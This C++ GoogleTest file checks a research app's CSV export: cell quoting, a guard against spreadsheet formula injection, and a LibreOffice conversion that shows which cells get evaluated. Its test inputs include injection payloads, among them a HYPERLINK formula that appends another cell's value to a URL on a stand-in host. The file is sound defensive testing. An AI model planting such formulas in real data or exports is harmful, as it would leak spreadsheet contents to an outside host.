/*
 * Checks the CSV export from the single cell up to the finished files. CsvCell is compared text by
 * text; ExportCsv is run on storage filled through RequestHandler, and its files are read back
 * with the small parser below, so cells are compared by value and not by their quoting. One test
 * also has LibreOffice convert the files, to see which cells a spreadsheet really works out. The
 * handlers get a fixed clock, which makes received_at comparable. The table test runs on each
 * backend, the spreadsheet test on SQLite.
 */
#include "CsvExport.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdlib>
#include <fstream>
#include <sstream>

#include "Handler.h"
#include "SqliteStorage.h"
#include "TestBackends.h"

namespace research {
namespace {

// Binary mode keeps \r\n as written, which the header check relies on. A file that can't be opened
// gives an empty text, and so no rows in ParseCsv, rather than an exception.
std::string ReadFile(const std::filesystem::path& path) {
  std::ifstream in(path, std::ios::binary);
  std::ostringstream s;
  s << in.rdbuf();
  return s.str();
}

// Reads RFC 4180 CSV back the way a spreadsheet does.
std::vector<std::vector<std::string>> ParseCsv(const std::string& text) {
  // Goes through the text once, with the cell and row being built and whether it is inside quotes.
  // Within quotes, commas and line ends are plain text: a,"b,c" followed by \r\n gives one row of
  // two cells, a and b,c.
  std::vector<std::vector<std::string>> rows;
  std::vector<std::string> row;
  std::string cell;
  bool quoted = false;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      // A doubled quote must be tested before a single one, or the first of the pair would end the
      // quoting. Both characters are used up and one quote is added.
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
        cell += '"';
        ++i;
      } else if (c == '"') {
        quoted = false;
      } else {
        cell += c;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == ',') {
      row.push_back(std::move(cell));
      // A moved-from string has no promised content, so it is cleared before the next cell is
      // gathered.
      cell.clear();
    } else if (c == '\n' || (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n')) {
      // Both \r\n and a bare \n end a row, while a \r with anything else after it is kept as text.
      row.push_back(std::move(cell));
      cell.clear();
      rows.push_back(std::move(row));
      row.clear();
      if (c == '\r') ++i;
    } else {
      cell += c;
    }
  }
  // Takes in a last row with no line end. After a final line end both are empty, so no extra row
  // appears; for "a," the row already holds a cell, and the empty one after the comma is kept.
  if (!cell.empty() || !row.empty()) {
    row.push_back(std::move(cell));
    rows.push_back(std::move(row));
  }
  return rows;
}

TEST(CsvCell, QuotesOnlyWhatNeedsIt) {
  const struct {
    const char* in;
    const char* out;
  } cases[] = {
      {"plain", "plain"},
      {"", ""},
      {"Lucía", "Lucía"},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\nlines", "\"two\nlines\""},
      {"cr\r", "\"cr\r\""},
      {" lead", "\" lead\""},
      {"trail ", "\"trail \""},
      {"[0,1,0]", "\"[0,1,0]\""},
  };
  // Commas, quotes, line breaks and outer spaces call for quoting; accents don't. A level's vector
  // such as [0,1,0] is quoted for its commas, which would otherwise spread it over three columns.
  for (const auto& c : cases) EXPECT_EQ(CsvCell(c.in), c.out) << c.in;
}

// The first character decides: =, +, -, @, tab or \r gets an apostrophe before it, unless the
// whole cell is a number such as -5. The apostrophe goes in before the quoting, so =A1,B1 becomes
// "'=A1,B1" with the apostrophe inside the quotes.
TEST(CsvCell, GuardsWhatASpreadsheetWouldRunAsAFormula) {
  const struct {
    const char* in;
    const char* spreadsheet;
    const char* raw;
  } cases[] = {
      {"=1+1", "'=1+1", "=1+1"},
      {"+34 600 000", "'+34 600 000", "+34 600 000"},
      {"-2+3", "'-2+3", "-2+3"},
      {"@SUM(A1)", "'@SUM(A1)", "@SUM(A1)"},
      {"\tx", "'\tx", "\tx"},
      {"\rx", "\"'\rx\"", "\"\rx\""},
      {"=A1,B1", "\"'=A1,B1\"", "\"=A1,B1\""},
      {"-5", "-5", "-5"},  // a number, not a formula: stays a number
      {"-", "'-", "-"},
      {"a=1", "a=1", "a=1"},
      {"'=1", "'=1", "'=1"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(CsvCell(c.in), c.spreadsheet) << c.in;
    // Raw leaves out only the apostrophe. Quoting stays, since without it =A1,B1 would be read as
    // two cells.
    EXPECT_EQ(CsvCell(c.in, CsvStyle::Raw), c.raw) << c.in;
  }
}

// Converts a CSV file with LibreOffice, as a researcher opening it would, and returns the cells
// it read (formulas already worked out).
std::vector<std::vector<std::string>> OpenInLibreOffice(const std::filesystem::path& csv,
                                                        const std::filesystem::path& work) {
  // The converted file keeps the name of its source, so it needs a directory of its own. A second
  // call with the same work directory writes over the first result, which has by then been
  // returned as parsed cells.
  const std::filesystem::path out = work / "converted";
  std::filesystem::create_directories(out);
  // A profile inside the work directory keeps the run apart from the user's own LibreOffice
  // settings and from an instance already open. The timeout ends a conversion that hangs.
  const std::string command = "timeout 180 soffice --headless -env:UserInstallation=file://" +
                              (work / "profile").string() + " --convert-to csv --outdir '" +
                              out.string() + "' '" + csv.string() + "' >/dev/null 2>&1";
  // EXPECT and not ASSERT, because ASSERT can only be used in functions that return void. After a
  // failed conversion the caller normally gets no rows, and its own size check stops the test.
  EXPECT_EQ(std::system(command.c_str()), 0) << command;
  return ParseCsv(ReadFile(out / csv.filename()));
}

TEST(ExportInASpreadsheet, FormulasShowAsTextUnlessRawIsAsked) {
  // Without LibreOffice the test fails instead of being skipped, so a machine that lacks it can't
  // pass unnoticed.
  ASSERT_EQ(std::system("command -v soffice >/dev/null 2>&1"), 0)
      << "LibreOffice (soffice) is needed for this test: run scripts/install-deps "
         "(Debian package libreoffice-calc-nogui)";
  testing::ScratchDir dir;
  SqliteStorage storage((dir.path() / "r.db").string());
  RequestHandler handler(storage, {"", [] { return std::string("2024-03-05T08:00:00Z"); }, {}});
  // Holds quotes and a comma as well as a leading =, so the guard and the quoting have to work
  // together on one cell.
  const std::string link = "=HYPERLINK(\"http://x.example/?\"&D2,\"go\")";
  testing::Fields player = testing::PlayerFields();
  player = testing::With(player, "Nombre", "=1+1");
  player = testing::With(player, "Centro", link);
  player = testing::With(player, "ClaseLetra", "-2+3");
  player = testing::With(player, "Otros", "@SUM(1,2)");
  ASSERT_EQ(handler.Handle({"POST", "/api/usuario", "", "", testing::Encode(player)}).status, 200);
  const std::vector<std::string> columns = Columns(PlayerRecord());
  // Looks cells up by column name, so the checks don't depend on positions. A name that isn't
  // there would give columns.size(), one past the last cell.
  const auto column = [&](std::string_view name) {
    return static_cast<std::size_t>(std::find(columns.begin(), columns.end(), name) -
                                    columns.begin());
  };

  ExportCsv(storage, dir.path() / "guarded");
  const auto guarded = OpenInLibreOffice(dir.path() / "guarded" / "usuario.csv", dir.path());
  ASSERT_EQ(guarded.size(), 2u);
  ASSERT_EQ(guarded[1].size(), columns.size());
  EXPECT_EQ(guarded[1][column("Nombre")], "'=1+1");
  EXPECT_EQ(guarded[1][column("Centro")], "'" + link);
  EXPECT_EQ(guarded[1][column("ClaseLetra")], "'-2+3");
  EXPECT_EQ(guarded[1][column("Otros")], "'@SUM(1,2)");
  EXPECT_EQ(guarded[1][column("Exp")], "51") << "numbers stay numbers";

  // Raw: the exact texts, which a spreadsheet runs (this is what the guard prevents).
  ExportCsv(storage, dir.path() / "raw", CsvStyle::Raw);
  // Read directly first, to show that the file holds the exact texts; the conversion after it then
  // shows what a spreadsheet makes of them.
  const auto raw = ParseCsv(ReadFile(dir.path() / "raw" / "usuario.csv"));
  ASSERT_EQ(raw.size(), 2u);
  EXPECT_EQ(raw[1][column("Nombre")], "=1+1");
  EXPECT_EQ(raw[1][column("Centro")], link);
  const auto ran = OpenInLibreOffice(dir.path() / "raw" / "usuario.csv", dir.path());
  ASSERT_EQ(ran.size(), 2u);
  // =1+1 has been worked out to 2, and the link shows only its label: proof that the guarded cells
  // above stayed text because of the apostrophe.
  EXPECT_EQ(ran[1][column("Nombre")], "2");
  EXPECT_EQ(ran[1][column("Centro")], "go");
}

class ExportCsvTest : public ::testing::TestWithParam<testing::Backend> {};

TEST_P(ExportCsvTest, WritesEveryTableWithHeaderAndQuoting) {
  std::unique_ptr<testing::TestDb> db;
  ZV_REQUIRE_DB(db, GetParam());
  testing::ScratchDir dir;
  const std::unique_ptr<Storage> opened = db->Open();
  Storage& storage = *opened;
  RequestHandler handler(storage, {"", [] { return std::string("2024-03-05T08:00:00Z"); }, {}});
  // Comma, quotes and outer spaces in one row, each a separate reason to quote.
  const testing::Fields player = testing::With(
      testing::With(testing::PlayerFields(), "Nombre", "Ana, \"la peque\""), "Otros", " sí ");
  ASSERT_EQ(handler.Handle({"POST", "/api/usuario", "", "", testing::Encode(player)}).status, 200);
  ASSERT_EQ(handler
                .Handle({"POST", "/api/estadistica", "", "",
                         testing::Encode(testing::LevelFields(3))})
                .status,
            200);

  // Neither csv nor nested has been made here, so the export has to create the whole path.
  const std::filesystem::path out = dir.path() / "csv" / "nested";
  const std::vector<ExportedFile> files = ExportCsv(storage, out);
  ASSERT_EQ(files.size(), AllRecords().size());

  const std::string usuario = ReadFile(out / "usuario.csv");
  EXPECT_TRUE(usuario.starts_with(
      "Id,Publicacion,Nombre,Exp,FechaAlta,Centro,ClaseNumero,ClaseLetra,EdadMeses,Genero,"
      "NecEsp,UsoProg,UsoDisp,UsoPlat,Otros,received_at\r\n"))
      << usuario;
  EXPECT_NE(usuario.find(",\"Ana, \"\"la peque\"\"\","), std::string::npos) << usuario;

  // What a spreadsheet reads back is exactly what was stored.
  const auto rows = ParseCsv(usuario);
  ASSERT_EQ(rows.size(), 2u);
  // The stored row is the number given by the database, starting at kFirstPlayerNumber, then the
  // posted fields in their order, then the time of receipt. This works because PlayerFields lists
  // its pairs in column order.
  std::vector<std::string> want{std::to_string(kFirstPlayerNumber)};
  for (const auto& f : player) want.push_back(f.second);
  want.push_back("2024-03-05T08:00:00Z");
  EXPECT_EQ(rows[1], want);

  const auto levels = ParseCsv(ReadFile(out / "estadistica.csv"));
  ASSERT_EQ(levels.size(), 2u);
  EXPECT_EQ(levels[0][1], "IdPartida");
  EXPECT_EQ(levels[1][1], "3");
  // The commas inside the vector didn't split it: it comes back as one cell.
  EXPECT_EQ(levels[1][9], "[0,1,0,0,3,0,2,0,4]");

  // Empty tables still carry their header, so R reads the columns.
  const auto finals = ParseCsv(ReadFile(out / "partida_final.csv"));
  ASSERT_EQ(finals.size(), 1u);
  EXPECT_EQ(finals[0][0], "IdFinal");
  EXPECT_EQ(finals[0][1], "Id");
  // No partly written file may stay beside the finished one.
  EXPECT_FALSE(std::filesystem::exists(out / "usuario.csv.part"));

  // A second export replaces the files.
  ASSERT_EQ(handler.Handle({"POST", "/api/usuario", "", "", testing::Encode(player)}).status, 200);
  const auto again = ExportCsv(storage, out);
  // The count leaves out the header: 2 rows here, 3 in the parsed file. Had the second export been
  // appended to the first, the file would hold 5.
  EXPECT_EQ(again[0].rows, 2u);
  EXPECT_EQ(ParseCsv(ReadFile(out / "usuario.csv")).size(), 3u);
}

ZV_INSTANTIATE_FOR_BACKENDS(ExportCsvTest);

}  // namespace
}  // namespace research
